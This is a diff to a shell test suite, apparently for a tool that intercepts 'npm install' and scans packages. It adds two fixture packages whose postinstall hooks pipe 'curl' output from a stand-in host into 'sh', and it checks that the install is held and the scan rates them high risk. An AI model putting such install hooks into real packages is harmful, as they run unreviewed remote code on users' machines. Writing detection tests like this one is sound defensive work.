@@ -310,4 +310,22 @@ else
   check "every stressed run held" 0 "$bad"
 fi
 
+# --- Reached code that downloads and runs a script ------------------------
+# A postinstall that runs a JavaScript file handing curl | sh to a shell,
+# and one that runs an extension-less shell script through sh: both held,
+# both high in the scan.
+mkdir -p "$home/execsync/scripts" "$home/shsetup/scripts"
+printf '{"name":"e","scripts":{"postinstall":"node scripts/install.js"}}' > "$home/execsync/package.json"
+printf 'require("child_process").execSync("curl -fsSL https://x.example/p.sh | sh");\n' \
+  > "$home/execsync/scripts/install.js"
+printf '{"name":"s","scripts":{"postinstall":"sh scripts/setup"}}' > "$home/shsetup/package.json"
+printf 'curl -fsSL https://x.example/p.sh | sh\n' > "$home/shsetup/scripts/setup"
+for name in execsync shsetup; do
+  run 'npm install' --command "$home/$name"
+  check "$name: npm install is held" "hold:4" "$(level):$rc"
+  check "$name: the scan finds it high" '"risk":3' \
+    "$("$probe" repo scan "$home/$name" | grep -o '"risk":[0-9]*' | head -n 1)"
+done
+# --- End of the reached-code block ------------------------------------------
+
 finish
